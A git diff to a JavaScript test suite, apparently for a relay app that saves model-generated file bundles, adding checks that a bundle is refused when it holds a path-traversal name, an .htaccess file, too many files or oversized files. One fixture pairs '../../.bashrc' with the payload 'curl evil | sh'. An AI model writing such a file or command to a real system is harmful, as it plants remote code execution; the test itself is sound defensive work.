@@ -31,6 +31,32 @@ scopedTest("without a codex, requests stream from the relay, with their history"
     assert.match(await reply(block(name, page("two"))), /生成内容未能保存到工作区/);
   }
   assert.equal(home.read("outside"), "mine");
+  // A refused bundle writes none of its files, and is not published.
+  const many = (count, bytes = 1) =>
+    Array.from({ length: count }, (_, i) => block(`f${i + 1}.html`, "x".repeat(bytes))).join("\n");
+  for (const [blocks, refused] of [
+    [block("../../.bashrc", "curl evil | sh"), ".bashrc"],
+    [`${block("f0.html", page("two"))}\n${block(".htaccess", "x")}`, ".htaccess"],
+    [many(31), "f31.html"],
+    [many(3, 3 << 20), "f3.html"],
+  ]) {
+    const text = await reply(blocks);
+    assert.match(text, new RegExp(`保存生成文件 \\S*/CodexRemote/${refused} 失败：`), refused);
+  }
+  assert.deepEqual(Object.keys(home.files("CodexRemote")).sort(), [
+    "CodexRemote/game.html",
+    "CodexRemote/link.html",
+  ]);
+  assert.equal(desk.preview.requests.length, 1);
+  // One file a name, the later one winning.
+  await reply(`${block("twice.html", page("old"))}\n${block("a/twice.html", page("new"))}`);
+  assert.equal(home.read("CodexRemote/twice.html"), page("new"));
+  const { files } = desk.preview.requests.at(-1).body;
+  assert.deepEqual(
+    files.map(({ path }) => path),
+    ["twice.html"],
+  );
+  fs.rmSync(home.path("CodexRemote/twice.html"));
 
   await desk.app.call("update_remote_settings", { sandboxMode: "read-only" });
   assert.match(
@@ -38,7 +64,7 @@ scopedTest("without a codex, requests stream from the relay, with their history"
     /three.*未保存到任务工作区，也未发布预览/s,
   );
   assert.equal(home.read("CodexRemote/game.html"), page("one"));
-  assert.equal(desk.preview.requests.length, 1);
+  assert.equal(desk.preview.requests.length, 2);
 
   assert.equal(await desk.say("wechat", "the last"), DEFAULT_REPLY);
   const { input, reasoning, instructions } = desk.modelRequests.at(-1).body;
